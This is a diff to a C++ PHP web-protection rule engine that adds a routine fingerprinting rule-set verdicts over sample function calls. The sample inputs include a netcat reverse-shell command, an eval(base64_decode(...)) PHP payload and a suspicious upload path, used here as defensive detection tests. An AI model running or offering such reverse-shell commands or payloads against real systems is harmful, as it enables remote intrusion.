@@ -42,8 +42,10 @@
 #include "zarn/brp.h"
 #include "zarn/context.h"
 #include "zarn/debug_log.h"
+#include "zarn/detect.h"
 #include "zarn/environment.h"
 #include "zarn/exclude.h"
+#include "zarn/params.h"
 #include "zarn/rules.h"
 #include "zarn/settings.h"
 
@@ -88,6 +90,60 @@ __attribute__((format(printf, 1, 2))) void add(const char *format, ...)
     va_end(ap);
 }
 
+// The hooked functions of the loaded rule set, with their pd records (null for a rules file).
+constexpr int kMaxFunctions = 256;
+char function_names[kMaxFunctions][128];
+const uint8_t *function_records[kMaxFunctions];
+int function_count;
+
+void note_function(const char *name, const void *, int, int, const void *record)
+{
+    if (!name || function_count == kMaxFunctions || strlen(name) >= sizeof function_names[0])
+        return;
+    snprintf(function_names[function_count], sizeof function_names[0], "%s", name);
+    function_records[function_count++] = static_cast<const uint8_t *>(record);
+}
+
+// A fingerprint of how the loaded rule set judges a few calls of every hooked function from
+// a script in a temporary directory (where the example rules fire), so that a load that
+// reports success is also seen to judge as a clean one does.
+void add_verdicts()
+{
+    static const char *const params[][2] = {{"nc -e /bin/sh 10.0.0.1 4444", "php://input"},
+                                            {"@eval(base64_decode('ZWNobyAxOw=='));", "<?php echo 1;"},
+                                            {"/var/www/site/a.php", "/var/www/site/wp-content/uploads/x.PHP"}};
+    static const char *const subjects[] = {"e|b|f|", "x|", "x|e|", "u|", "p|"};
+    static const int keys[] = {0, 1, 2, 4};
+    function_count = 0;
+    zarn_func_foreach(note_function);
+    uint64_t hash = 1469598103934665603ull;
+    int hits = 0;
+    auto mix = [&](uint64_t v) { hash = (hash ^ v) * 1099511628211ull; };
+    zarn_set_cur_php_fname("/tmp/upload/x.php", nullptr, 1);
+    for (int f = 0; f < function_count; f++)
+        for (const auto &p : params)
+            for (const char *subject_text : subjects)
+                for (int key : keys) {
+                zarn_free_func_params_new();
+                for (const char *value : p)
+                    zarn_add_func_param_new(value, strlen(value), nullptr);
+                char subject[16];
+                snprintf(subject, sizeof subject, "%s", subject_text);
+                check_result r;
+                memset(&r, 0, sizeof r);
+                if (database_version == 1)
+                    zarn_pd_database_check(&r, function_records[f], subject, strlen(subject), 0, 0, key);
+                else
+                    zarn_check_chain(0, &r, 0, function_names[f], subject, strlen(subject), 0, key);
+                hits += r.verdict != 0;
+                mix((uint64_t)(uint32_t)r.verdict << 32 | (uint32_t)r.rule_id);
+                mix((uint64_t)r.recognizer_code);
+            }
+    zarn_free_func_params_new();
+    zarn_set_cur_php_fname(nullptr, nullptr, 1);
+    add(" functions=%d hits=%d verdicts=%016llx", function_count, hits, (unsigned long long)hash);
+}
+
 void op_rules(const char *rules_path, const char *app)
 {
     global_copy_args args = {rules_path, app};
@@ -99,6 +155,8 @@ void op_rules(const char *rules_path, const char *app)
     // Whether the rules came from a mapped dump (shared pages) or a heap copy of the file.
     add(" script_index=%d mapped=%d", script_index != nullptr,
         global_copy_region && global_copy_release == mmapdumpfile_free);
+    if (rc == 0)
+        add_verdicts();
     zarn_free_global_copy();
 }
 
